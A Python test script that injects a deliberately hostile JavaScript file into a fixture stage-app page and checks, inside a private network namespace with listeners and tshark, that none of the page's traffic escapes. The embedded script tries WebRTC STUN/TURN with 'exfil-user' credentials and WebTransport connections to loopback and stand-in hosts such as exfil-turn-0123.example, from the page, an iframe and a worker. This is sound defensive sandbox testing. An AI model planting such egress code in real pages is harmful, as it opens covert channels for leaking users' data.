#!/usr/bin/env python3
"""A hostile stage app page on the real player: nothing it sends leaves the web engine.

Usage:
    stage_web_offnet.py PLAYER SHOW [--weak]

Runs itself again in a user, network and mount namespace of its own, where loopback is up, a
dummy interface holds a second address (10.77.0.1) with the default route, and
/etc/resolv.conf names a resolver on 127.0.0.1. There it listens on UDP and TCP 3478 (STUN and
TURN) and UDP 443 (QUIC) on both addresses, on UDP 53 (DNS) and UDP 5353 (mDNS), records every
packet with tshark, and runs PLAYER on a copy of SHOW whose page also loads a script that
tries STUN and TURN over UDP and TCP to both addresses and to the player's own port 7781, ICE
and WebTransport host names that need DNS, WebTransport in the page, in an iframe and in a
worker, again and again. The player runs headless (its engine off-screen), so a busy wall
does not slow the page past its ready time on a loaded machine. The fixture page must still
come up ("app status") and send its score.add on "app page vote" (seen in "app log").
Nothing may arrive at any listener and tshark may see no packet.

With --weak the namespace forbids further user namespaces, so the player cannot give the
engine a network of its own: the test then checks the warning and the engine's second wall.

Prints "wall: ..." (the player's line about it) and "packets: N". Exit 0 on success, 1 on a
failure, 77 when it cannot run here.
"""

import os
import shutil
import socket
import subprocess
import sys
import tempfile
import threading
import time

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
from peerkit import check, start_program, tour_arguments, verdict, wait_until  # noqa: E402
from stage_web_wall import Console, Reader  # noqa: E402

SECOND = "10.77.0.1"

HOSTILE = r"""
(function () {
  function say(text) { try { console.log('hostile: ' + text); } catch (e) {} }
  var servers = [
    {urls: 'stun:127.0.0.1:3478'}, {urls: 'stun:%(second)s:3478'}, {urls: 'stun:127.0.0.1:7781'},
    {urls: 'turn:127.0.0.1:3478?transport=udp', username: 'exfil-user', credential: 'secret'},
    {urls: 'turn:127.0.0.1:3478?transport=tcp', username: 'exfil-user', credential: 'secret'},
    {urls: 'turn:%(second)s:3478?transport=udp', username: 'exfil-user', credential: 'secret'},
    {urls: 'turn:%(second)s:3478?transport=tcp', username: 'exfil-user', credential: 'secret'},
    {urls: 'turn:127.0.0.1:7781?transport=tcp', username: 'exfil-user', credential: 'secret'},
    {urls: 'stun:exfil-stun-0123.example:3478'},
    {urls: 'turn:exfil-turn-0123.example:3478', username: 'exfil-user', credential: 'secret'}
  ];
  function peer(scope, where) {
    var Made = scope && (scope.RTCPeerConnection || scope.webkitRTCPeerConnection);
    say(where + ' peer connection: ' + typeof Made);
    if (typeof Made !== 'function') return;
    try {
      var pc = new Made({iceServers: servers, iceCandidatePoolSize: 4});
      pc.onicecandidate = function (e) { if (e.candidate) say(where + ' candidate ' + e.candidate.candidate); };
      pc.createDataChannel('out');
      pc.createOffer().then(function (offer) { return pc.setLocalDescription(offer); })
        .catch(function (e) { say(where + ' offer failed ' + e); });
    } catch (e) { say(where + ' peer threw ' + e); }
  }
  var targets = ['https://127.0.0.1:443/t', 'https://%(second)s:443/t', 'https://exfil-wt-0123.example:443/t',
                 'https://127.0.0.1:7781/t'];
  function transport(scope, where) {
    var Made = scope && scope.WebTransport;
    say(where + ' web transport: ' + typeof Made);
    if (typeof Made !== 'function') return;
    targets.forEach(function (url) {
      try { new Made(url).ready.catch(function () {}); } catch (e) { say(where + ' transport threw ' + e); }
    });
  }
  var workerCode = "var T = self.WebTransport; postMessage('worker web transport: ' + typeof T);" +
    "if (typeof T === 'function') " + JSON.stringify(targets) + ".forEach(function (u) {" +
    " try { new T(u).ready.catch(function () {}); } catch (e) {} });";
  function round(n) {
    peer(window, 'page');
    transport(window, 'page');
    try {
      var frame = document.createElement('iframe');
      document.documentElement.appendChild(frame);
      peer(frame.contentWindow, 'iframe');
      transport(frame.contentWindow, 'iframe');
      peer(window[window.length - 1], 'frames');
    } catch (e) { say('iframe threw ' + e); }
    try {
      var worker = new Worker(URL.createObjectURL(new Blob([workerCode], {type: 'text/javascript'})));
      worker.onmessage = function (e) { say(String(e.data)); };
      worker.onerror = function (e) { say('worker error ' + (e.message || e)); };
    } catch (e) { say('worker threw ' + e); }
    if (n > 1) setTimeout(function () { round(n - 1); }, 2000);
  }
  round(5);
})();
""" % {"second": SECOND}


def listen(kind, address, port, hits, stop):
    family = socket.AF_INET
    sock = socket.socket(family, socket.SOCK_DGRAM if kind == "udp" else socket.SOCK_STREAM)
    sock.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    sock.bind((address, port))
    if kind == "tcp":
        sock.listen(16)
    sock.settimeout(0.3)

    def run():
        while not stop.is_set():
            try:
                if kind == "udp":
                    data, peer = sock.recvfrom(65536)
                    hits.append(f"udp {address}:{port} {len(data)} bytes from {peer[0]}")
                else:
                    conn, peer = sock.accept()
                    hits.append(f"tcp {address}:{port} connection from {peer[0]}")
                    conn.close()
            except socket.timeout:
                continue
            except OSError:
                return
    threading.Thread(target=run, daemon=True).start()
    return sock


def inside(player, show, weak):
    def sh(*words):
        return subprocess.run(list(words), capture_output=True, text=True)
    # No IPv6 here: the kernel's own router solicitations would be the only packets seen.
    for knob in ("all", "default"):
        with open(f"/proc/sys/net/ipv6/conf/{knob}/disable_ipv6", "w") as handle:
            handle.write("1\n")
    sh("ip", "link", "set", "lo", "up")
    made = sh("ip", "link", "add", "d0", "type", "dummy")
    if made.returncode != 0:
        made = sh("ip", "link", "add", "d0", "type", "veth", "peer", "name", "d1")
        sh("ip", "link", "set", "d1", "up")
    if made.returncode != 0:
        print("SKIP: no second interface can be made here: " + made.stderr.strip())
        return 77
    sh("ip", "addr", "add", SECOND + "/24", "dev", "d0")
    sh("ip", "link", "set", "d0", "up")
    sh("ip", "route", "add", "default", "dev", "d0")
    home = tempfile.mkdtemp(prefix="km-web-offnet-")
    resolv = os.path.join(home, "resolv.conf")
    with open(resolv, "w") as handle:
        handle.write("nameserver 127.0.0.1\n")
    bound = sh("mount", "--bind", resolv, "/etc/resolv.conf")
    if bound.returncode != 0:
        print("SKIP: cannot point the resolver at loopback: " + bound.stderr.strip())
        return 77
    if weak:
        with open("/proc/sys/user/max_user_namespaces", "w") as handle:
            handle.write("0\n")

    copy = os.path.join(home, "show")
    shutil.copytree(show, copy)
    app = os.path.join(copy, "assets", "quiz")
    with open(os.path.join(app, "hostile.js"), "w") as handle:
        handle.write(HOSTILE)
    index = os.path.join(app, "index.html")
    with open(index) as handle:
        page = handle.read()
    with open(index, "w") as handle:
        handle.write(page.replace("</body>", '<script src="hostile.js"></script>\n</body>'))

    hits, stop = [], threading.Event()
    sockets = []
    for address in ("127.0.0.1", SECOND):
        sockets.append(listen("udp", address, 3478, hits, stop))
        sockets.append(listen("tcp", address, 3478, hits, stop))
        sockets.append(listen("udp", address, 443, hits, stop))
    sockets.append(listen("udp", "127.0.0.1", 53, hits, stop))
    sockets.append(listen("udp", "0.0.0.0", 5353, hits, stop))

    capture = os.path.join(home, "capture.pcapng")
    tshark = subprocess.Popen(["tshark", "-q", "-i", "any", "-w", capture], stdout=subprocess.DEVNULL,
                              stderr=subprocess.PIPE)
    # Capturing once the capture file has its head: dumpcap opens it after the interface.
    if not wait_until(lambda: os.path.exists(capture) and os.path.getsize(capture) > 0 or tshark.poll() is not None,
                      60, 0.05) or tshark.poll() is not None:
        check("tshark captures", False, tshark.stderr.read().decode(errors="replace").strip()[-300:])
        return verdict()

    env = {k: v for k, v in os.environ.items() if k not in ("DISPLAY", "WAYLAND_DISPLAY", "QT_QPA_PLATFORM")}
    env.update({"XDG_CONFIG_HOME": os.path.join(home, "config"), "XDG_DATA_HOME": os.path.join(home, "data")})
    state = os.path.join(home, "state")
    os.makedirs(state)
    # KM_OFFNET_PLAYER_ARGS adds player arguments, e.g. "--engine-dir DIR" to try another engine.
    extra = os.environ.get("KM_OFFNET_PLAYER_ARGS", "").split()
    process = start_program([player, copy, "--stage-state", state] + extra,
                            lines=lambda: out.snapshot() + err.snapshot(), stdin=subprocess.PIPE,
                            stdout=subprocess.PIPE, stderr=subprocess.PIPE, env=env)
    out, err = Reader(process.stdout, "out: "), Reader(process.stderr, "err: ")
    out.start()
    err.start()
    console = Console(process, out)
    say = console.say

    def status():
        return console.status()

    try:
        check("the fixture page comes up",
               bool(wait_until(lambda: (lambda h: h if h and h["helper"]["up"] else None)(status()), 90, 1)))
        lines = out.snapshot() + err.snapshot()
        told = [line for line in lines if "network" in line and line.startswith("stage app: ")]
        for line in told:
            print("wall: " + line, flush=True)
        if weak:
            check("the player warns that only the engine's own switches and script stand",
                   any("would not give the app engine a network namespace" in line for line in told))
        else:
            check("the player says the page runs without a network",
                   "stage app: the page runs without a network" in lines)
        check("the wall is said once", len(told) == 1)
        # The page tries five rounds, two seconds apart: the window in which nothing it tries may
        # reach a listener or the wire.
        time.sleep(12)
        say("app page vote")

        def score_logged():
            mark = len(out.snapshot())
            say("app log")
            return wait_until(lambda: any("score.add red +1" in line and "  app " in line for line in out.snapshot()[mark:]),
                              1, 0.05)
        check("the page's score.add still arrives", wait_until(score_logged, 10, 0.5))
        say("quit")
        check("\"quit\" ends the player with 0", process.wait(timeout=15) == 0)
    except Exception as error:  # a hung player or a broken pipe ends the run as a failure
        check("the walk runs to its end", False, repr(error))
    finally:
        if process.poll() is None:
            process.kill()
            process.wait()
        time.sleep(1)  # a window for any packet still on its way: that none comes is what is checked
        tshark.terminate()
        tshark.wait(timeout=10)
        stop.set()

    for hit in hits:
        print("arrived: " + hit, flush=True)
    check("nothing arrives at any listener", not hits)
    # Every packet in the namespace: the player itself sends none here (no DMX output, the
    # LAN remote only answers), so each one would be the page's.
    listed = subprocess.run(["tshark", "-r", capture, "-T", "fields", "-e", "frame.number", "-e", "ip.src",
                             "-e", "ip.dst", "-e", "_ws.col.Protocol", "-e", "_ws.col.Info"],
                            capture_output=True, text=True)
    packets = [line for line in listed.stdout.splitlines() if line.strip()]
    for line in packets[:40]:
        print("packet: " + line, flush=True)
    print(f"packets: {len(packets)}", flush=True)
    check("tshark sees no packet", not packets)
    hostile = [line for line in out.snapshot() + err.snapshot() if "hostile:" in line]
    for line in sorted(set(hostile)):
        print("page said: " + line, flush=True)
    shutil.rmtree(home, ignore_errors=True)
    return verdict()


def main():
    player, show, wall = tour_arguments(("program", "show"), optional=(("wall", ""),))
    if wall not in ("", "--weak"):
        print(__doc__, file=sys.stderr)
        return 2
    weak = wall == "--weak"
    if os.environ.get("KM_OFFNET_INSIDE") == "1":
        return inside(player, show, weak)
    for tool in ("tshark", "ip", "unshare"):
        if not shutil.which(tool):
            print(f"SKIP: {tool} is missing")
            return 77
    probe = subprocess.run(["unshare", "-Urnm", "true"], capture_output=True)
    if probe.returncode != 0:
        print("SKIP: no user, network and mount namespace can be made: " + probe.stderr.decode(errors="replace").strip())
        return 77
    env = dict(os.environ, KM_OFFNET_INSIDE="1")
    return subprocess.run(["unshare", "-Urnm", "/usr/bin/python3", os.path.abspath(__file__), player, show]
                          + ([wall] if weak else []),
                          env=env).returncode


if __name__ == "__main__":
    sys.exit(main())
